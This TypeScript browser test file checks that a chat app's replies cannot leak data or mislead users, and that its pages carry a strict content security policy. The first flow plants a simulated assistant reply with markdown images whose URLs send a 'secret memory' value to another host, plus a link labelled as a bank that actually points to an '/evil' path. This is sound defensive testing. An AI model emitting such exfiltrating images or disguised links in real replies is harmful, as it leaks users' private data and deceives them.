import { createServer, type Server } from 'node:http';

import { COMPOSER, replyWith, send } from '../chatSteps';
import { check, expectHidden, expectVisible, flow, signUp } from '../harness';

/** Another host on this machine that counts what it is asked for. */
async function countingHost(): Promise<{ url: string; paths: string[]; close(): Promise<void> }> {
  const paths: string[] = [];
  const server: Server = createServer((req, res) => {
    paths.push(req.url ?? '');
    res.setHeader('Content-Type', 'text/html');
    res.end('<title>elsewhere</title>');
  });
  await new Promise<void>((done) => server.listen(0, '127.0.0.1', done));
  const address = server.address();
  const port = typeof address === 'object' && address ? address.port : 0;
  return {
    url: `http://127.0.0.1:${port}`,
    paths,
    close: () =>
      new Promise((done) => {
        server.closeAllConnections();
        server.close(() => done());
      }),
  };
}

export default [
  flow(
    'trust: a reply cannot make the app fetch from another host, and its links say where they go',
    async ({ page, context, appUrl, freshEmail, report }) => {
      const other = await countingHost();
      try {
        await signUp(page, appUrl, freshEmail());
        await expectVisible(page.getByPlaceholder(COMPOSER), 30_000);
        const host = other.url.replace('http://', '');
        const target = `${other.url}/evil?from=quillon`;
        await replyWith(
          page,
          [
            `Here: ![pixel](${other.url}/px/markdown.gif?memory=PROBE-SECRET-MEMORY)`,
            '',
            `Sign in at [https://bank.example](${target}).`,
          ].join('\n'),
          [`${other.url}/px/list.gif?memory=PROBE-SECRET-MEMORY`],
        );
        await send(page, 'what did my mail say?');

        const placeholders = page.getByRole('link', { name: `Image from ${host}, not loaded` });
        await expectVisible(placeholders);
        check((await placeholders.count()) === 2, 'both images are named, not drawn');
        // Time for any image request to arrive, had one been made.
        await page.waitForTimeout(1500);
        check(other.paths.length === 0, `the other host was asked for ${other.paths.join(', ')}`);

        const link = page.getByRole('link', { name: 'https://bank.example' });
        check((await link.getAttribute('href')) === target, 'the link is an anchor to its target');
        check(
          (await link.getAttribute('rel')) === 'noopener noreferrer',
          'the link keeps the opened page from reaching back',
        );
        await link.click();
        const question = page.getByRole('alertdialog', { name: `Open ${host}?` });
        await expectVisible(question);
        await expectVisible(question.getByText(target, { exact: true }));
        await question.getByRole('button', { name: 'Cancel' }).click();
        await expectHidden(question);
        check(context.pages().length === 1, 'Cancel opens nothing');

        const opened = context.waitForEvent('page');
        await link.click();
        await question.getByRole('button', { name: 'Open' }).click();
        const page2 = await opened;
        await page2.waitForLoadState();
        check(page2.url() === target, `the link opened ${page2.url()}`);
        check(
          other.paths.every((path) => !path.startsWith('/px/')),
          'no image was fetched, even after a link was followed',
        );
        report(`asked for after "Open": ${other.paths.join(', ')}`);
      } finally {
        await other.close();
      }
    },
  ),

  flow(
    'trust: the web build carries a strict policy, in its page and in its headers',
    async ({ page, appUrl }) => {
      const answer = await page.goto(appUrl);
      const headers = answer?.headers() ?? {};
      const header = headers['content-security-policy'] ?? '';
      check(header.includes("frame-ancestors 'none'"), `the page may be framed: ${header}`);
      check(headers['x-content-type-options'] === 'nosniff', 'the server lets types be sniffed');
      check(headers['referrer-policy'] === 'no-referrer', 'the server lets referrers go');
      const meta = await page
        .locator('meta[http-equiv="Content-Security-Policy"]')
        .getAttribute('content');
      check(meta !== null && header.startsWith(meta), 'the page carries the policy it is sent');
      check(/script-src 'self'( |;)/.test(meta ?? ''), `scripts from elsewhere: ${meta}`);

      // In a context of its own, since this flow's context fails on any violation.
      const other = await countingHost();
      const browser = page.context().browser();
      const apart = await browser!.newContext();
      try {
        const probe = await apart.newPage();
        await probe.goto(appUrl);
        const blocked = await probe.evaluate(async (address) => {
          const seen: string[] = [];
          document.addEventListener('securitypolicyviolation', (event) =>
            seen.push(event.effectiveDirective),
          );
          const image = document.createElement('img');
          image.src = `${address}/px.gif`;
          document.body.append(image);
          const fetched = await fetch(`${address}/data`).then(
            () => 'fetched',
            () => 'refused',
          );
          await new Promise((resolve) => setTimeout(resolve, 300));
          return { seen, fetched };
        }, other.url);
        check(blocked.fetched === 'refused', 'the page could send data to another host');
        check(
          blocked.seen.includes('img-src') && blocked.seen.includes('connect-src'),
          `the policy reported ${blocked.seen.join(', ')}`,
        );
        check(other.paths.length === 0, `the other host was asked for ${other.paths.join(', ')}`);
      } finally {
        await apart.close();
        await other.close();
      }
    },
  ),

  flow(
    'trust: the login screen fetches the signed-in bundle only after its load, and never on a metered connection',
    async ({ page, context, appUrl }) => {
      await page.goto(appUrl);
      await expectVisible(
        page.getByRole('button', { name: "Don't have an account? Sign Up" }),
        30_000,
      );
      const mainApp = () =>
        page.evaluate(() => {
          const loaded = (
            performance.getEntriesByType('navigation')[0] as PerformanceNavigationTiming
          ).loadEventEnd;
          const chunk = performance
            .getEntriesByType('resource')
            .find((entry) => /\/MainApp-[0-9a-f]+\.js$/.test(entry.name));
          return chunk ? { startedAfterLoad: chunk.startTime >= loaded } : null;
        });
      let fetched: Awaited<ReturnType<typeof mainApp>> = null;
      const deadline = Date.now() + 15_000;
      while (!fetched && Date.now() < deadline) {
        await page.waitForTimeout(250);
        fetched = await mainApp();
      }
      check(fetched !== null, 'the signed-in bundle was never fetched ahead');
      check(fetched!.startedAfterLoad, 'the signed-in bundle was fetched before the page loaded');

      // A browser that says the user saves data: nothing is fetched ahead.
      const metered = await context.newPage();
      await metered.addInitScript(() => {
        Object.defineProperty(navigator, 'connection', {
          configurable: true,
          value: { saveData: true, effectiveType: '4g' },
        });
      });
      const asked: string[] = [];
      metered.on('request', (request) => asked.push(request.url()));
      await metered.goto(appUrl);
      await expectVisible(
        metered.getByRole('button', { name: "Don't have an account? Sign Up" }),
        30_000,
      );
      // Past the idle preparation's own deadline (5 s), had it been scheduled.
      await metered.waitForTimeout(7000);
      check(
        !asked.some((url) => /\/MainApp-[0-9a-f]+\.js$/.test(url)),
        'the signed-in bundle was fetched on a metered connection',
      );
    },
  ),
];
